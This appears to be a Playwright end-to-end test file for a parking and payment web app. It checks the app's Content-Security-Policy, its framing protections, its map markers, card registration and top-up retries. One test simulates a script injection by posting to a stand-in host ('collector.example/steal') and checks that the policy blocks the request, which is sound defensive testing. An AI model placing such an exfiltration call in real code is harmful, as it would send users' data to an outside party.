import type { Locator } from "@playwright/test";
import { expect, test } from "../parking/parkingRoad";
import { TopUpRoad } from "../wallet/topUpRoad";
import { PREVIEW, servePreviewBuildForFile, watchPolicyViolations } from "./previewBuild";
import { POPUP_BLOCKER_ON } from "../account/signInRoad";

// The built app, served as it is deployed, under the Content-Security-Policy of its index.html:
// it works and draws right, and a script injected into the page neither runs nor sends anything
// elsewhere.

servePreviewBuildForFile();
// The journeys open the built app by their roads' relative addresses, with the popup blocker on as on a phone.
test.use({ baseURL: PREVIEW, ...POPUP_BLOCKER_ON });

test("the built app signs in and shows the map under its policy, and refuses an injected script", async ({ parking, page }) => {
  const violations = await watchPolicyViolations(page);
  const response = await page.goto(PREVIEW);
  expect(await response?.text()).toContain('http-equiv="Content-Security-Policy"');
  await parking.openHome("ana.silva@zolto.test", { reset: false });
  await expect(page.locator('img.leaflet-tile[src*="/basemap/"]').first()).toBeVisible();
  expect(await violations()).toEqual([]);

  // What an injection would try: run inline code, load a script, send the tokens away.
  const injected = await page.evaluate(async () => {
    const inline = document.createElement("script");
    inline.textContent = "window.ran = true";
    document.head.append(inline);
    const sent = await fetch("https://collector.example/steal", { method: "POST", body: "x" }).then(
      () => true,
      () => false,
    );
    return { ran: (window as unknown as { ran?: boolean }).ran === true, sent };
  });
  expect(injected).toEqual({ ran: false, sent: false });
  await expect.poll(violations).toEqual(expect.arrayContaining([expect.stringMatching(/^script-src/), expect.stringMatching(/^connect-src https:\/\/collector\.example/)]));
});

/** The picture of a marker: its size, and how far its tip (bottom centre) stands from a point. */
async function pictureAgainst(picture: Locator, point: { x: number; y: number }) {
  const box = (await picture.boundingBox())!;
  return { width: Math.round(box.width), height: Math.round(box.height), tipOff: Math.round(Math.hypot(box.x + box.width / 2 - point.x, box.y + box.height - point.y)) };
}

/** The point of the map that a marker stands for: the top-left corner of Leaflet's zero-sized icon. */
async function markerPoint(marker: Locator) {
  const box = (await marker.boundingBox())!;
  return { x: box.x, y: box.y };
}

/** The centre of an element on the screen. */
async function centreOf(element: Locator) {
  const box = (await element.boundingBox())!;
  return { x: box.x + box.width / 2, y: box.y + box.height / 2 };
}

test("the main journeys raise no policy report, and the markers hang by their tips from their parkings", async ({ parking, page, context }) => {
  test.setTimeout(50_000);
  const violations = await watchPolicyViolations(page);
  const rui = await parking.ownCopyOf("rui.costa@zolto.test");
  await parking.openHome(rui, { reset: false });

  // A parking at the map's point: the start sheet's mini map has the pin over that point.
  await parking.button("start_parking").click();
  await parking.settle();
  const sheetMap = parking.top().locator("[data-key=mini_map]");
  await expect(sheetMap.locator(".leaflet-marker-icon img")).toBeVisible();
  expect(await pictureAgainst(sheetMap.locator(".leaflet-marker-icon img"), await centreOf(sheetMap.locator(".mini-map__map")))).toEqual({ width: 36, height: 48, tipOff: 0 });
  await parking.button("start_button").click();
  await parking.settle();
  await page.getByRole("button", { name: "Confirmar" }).click();
  await parking.settle();
  await expect(parking.button("active_parking_panel")).toBeVisible();

  // The running parking's page: its mini map has the pin over the parking.
  const activeMap = parking.top().locator("[data-key=mini_map]");
  await expect(activeMap.locator(".leaflet-marker-icon img")).toBeVisible();
  expect(await pictureAgainst(activeMap.locator(".leaflet-marker-icon img"), await centreOf(activeMap.locator(".mini-map__map")))).toEqual({ width: 36, height: 48, tipOff: 0 });

  // The home map, where the running parking has its marker: 56 × 74, its tip on the parking's point.
  await page.getByRole("button", { name: "Novo estacionamento" }).click();
  await parking.settle();
  const active = page.locator(".parking-marker--active");
  await expect(active.locator("img")).toBeVisible();
  expect(await pictureAgainst(active.locator("img"), await markerPoint(active))).toEqual({ width: 56, height: 74, tipOff: 0 });
  expect(await violations()).toEqual([]);

  // Top-up, fines and history, each from the menu: Back from each is the menu again.
  const row = async (key: string) => {
    await parking.button(key).click();
    await parking.settle();
  };
  const back = async () => {
    await page.evaluate(() => history.back());
    await parking.settle();
  };
  const wallet = new TopUpRoad(page, parking.testId, context);
  await row("side_menu_button");
  await row("balance_topup");
  await expect(wallet.top().locator("[data-key=top_up_page]")).toBeVisible();
  await row("card_method");
  await expect(wallet.provider().locator("#number")).toBeVisible();
  await back();
  await expect(wallet.bar("error")).toBeVisible();
  await back();
  await row("fine_payment");
  await expect(wallet.button("manual_search")).toBeVisible();
  await back();
  await row("activity_history");
  await parking.button("history_row").first().click();
  await parking.settle();
  const pastMap = wallet.onPage("past_parking").locator("[data-key=mini_map]");
  await expect(pastMap.locator(".leaflet-marker-icon img")).toBeVisible();
  expect((await pictureAgainst(pastMap.locator(".leaflet-marker-icon img"), await centreOf(pastMap.locator(".mini-map__map")))).tipOff).toBe(0);
  expect(await violations()).toEqual([]);
});

test("the app does not run inside another page's frame, nor inside a frame of its own", async ({ parking, page }) => {
  const appRequests = () => parking.sentRequests.length;
  // A page of another site that frames the app, as a decoy would.
  const DECOY = "http://decoy.example";
  await page.route(`${DECOY}/**`, (route) => route.fulfill({ contentType: "text/html", body: `<iframe src="${PREVIEW}/" width="390" height="600"></iframe>` }));
  const answer = await page.request.get(`${PREVIEW}/`);
  expect(answer.headers()).toMatchObject({ "content-security-policy": "frame-ancestors 'self'", "x-frame-options": "SAMEORIGIN" });
  await page.goto(`${DECOY}/`);
  await expect.poll(() => page.frames().map((frame) => frame.url())).toContain("chrome-error://chromewebdata/");

  // A frame of the app's own origin (where a provider page could send the payment frame): one
  // line and a link to open the app in its own window, and nothing of the app starts.
  await page.goto(`${PREVIEW}/payment-return.html`);
  await page.evaluate((address) => {
    const frame = document.createElement("iframe");
    frame.src = address;
    document.body.append(frame);
  }, `${PREVIEW}/?x=1`);
  const framed = page.frameLocator("iframe");
  await expect(framed.locator("[data-key=framed_notice]")).toHaveText("A aplicação só funciona na sua própria janela. Abrir numa janela própria");
  await expect(framed.getByRole("link")).toHaveAttribute("href", `${PREVIEW}/?x=1`);
  await expect(framed.locator("[data-page=landing]")).toHaveCount(0);
  expect(appRequests()).toBe(0);
});

test("a card is registered through its issuer's check on another origin, and a check that refuses the frame offers the way back", async ({ page, context }, testInfo) => {
  const violations = await watchPolicyViolations(page);
  await page.setExtraHTTPHeaders({ "x-test-id": testInfo.testId });
  const wallet = new TopUpRoad(page, testInfo.testId, context);
  const email = await wallet.freshUser("Cliente Banco");
  await wallet.openTopUp(email);
  await wallet.button("card_method").click();
  // The provider's form on the sandbox's own origin, the issuer's check on its second one.
  await wallet.registerCard("4000 0027 6000 3184");
  const check = wallet.provider().getByRole("button", { name: "Confirmar no banco" });
  await expect(check).toBeVisible();
  expect(await check.evaluate(() => location.origin)).toMatch(/^http:\/\/localhost:/);
  await check.click();
  await expect(wallet.bar("success")).toContainText("Cartão registado");
  await expect(wallet.top().locator("[data-key=card_list]")).toContainText("**** **** **** 3184");

  // An issuer whose page refuses to be framed: the page says what may be wrong, and its Back leaves.
  await wallet.button("add_card").click();
  await wallet.registerCard("4000 0000 0000 3220");
  await expect.poll(() => page.frames().map((frame) => frame.url())).toContain("chrome-error://chromewebdata/");
  await expect(wallet.top().locator("[data-key=payment_page_help]")).toContainText("Alguns bancos não deixam mostrar a sua página aqui");
  await wallet.button("payment_page_back").click();
  await expect(wallet.paymentPage()).toHaveCount(0);
  await expect(wallet.bar("error")).toContainText("O cartão não foi registado");
  expect(await violations()).toEqual([]);
});

test("the built app reads a card top-up behind a proxy's 504 back as paid, once, and two clicks on Escolher open one dialog", async ({ page, context }, testInfo) => {
  await page.setExtraHTTPHeaders({ "x-test-id": testInfo.testId });
  const wallet = new TopUpRoad(page, testInfo.testId, context);
  const email = await wallet.freshUserWithACard("Cliente Construído");
  await wallet.control("lost-answer", { operation: "creditCardTopUp", status: 504 });

  await wallet.tapTwiceInOneTask("save_button");
  await expect(page.locator("[data-key=topup_button]")).toHaveCount(1);
  await wallet.field("description_input").fill("20");
  await wallet.button("topup_button").click();
  await expect(page.locator(".message-bar--success", { hasText: "O carregamento está a ser processado" })).toBeVisible();
  await expect(wallet.balanceOnTopUpPage()).toHaveText("20,00 €");
  await expect(wallet.bar("error")).toHaveCount(0);
  expect(await wallet.received("creditCardTopUp")).toBe(1);
  expect((await wallet.sandboxClient(email)).balance).toBe(20);
});

test("the built app's start comes in a few files, all of them in when the login page shows", async ({ road, page }) => {
  await page.addInitScript(() => {
    window.localStorage.setItem("tour_seen", "true");
    // The app's scripts and styles that had come when the login page was put on the screen, read
    // from the browser's own timing (the test's clock replaces `performance` after this script).
    const resources = performance.getEntriesByType.bind(performance, "resource");
    new MutationObserver((_, observer) => {
      if (!document.querySelector("section.page--active [data-page=login]")) return;
      const own = resources().map(({ name }) => new URL(name));
      (window as unknown as { beforeLogin: string[] }).beforeLogin = own
        .filter((url) => url.origin === location.origin && /\.(js|css)$/.test(url.pathname))
        .map((url) => url.pathname);
      observer.disconnect();
    }).observe(document, { childList: true, subtree: true, attributes: true });
  });
  await page.clock.install();
  await page.goto(PREVIEW);
  await road.passLanding();
  await expect(road.onPage("login")).toBeVisible();
  const beforeLogin = await page.evaluate(() => (window as unknown as { beforeLogin: string[] }).beforeLogin);
  // The entry with its styles and the bundler's helpers; the start; the login page with the
  // choice of the first page, the bars and the dialogs, with their styles.
  expect(beforeLogin.length).toBeLessThanOrEqual(8);
  expect(beforeLogin.filter((path) => /\/(start|start-pages)-[\w-]+\.js$/.test(path))).toHaveLength(2);
});
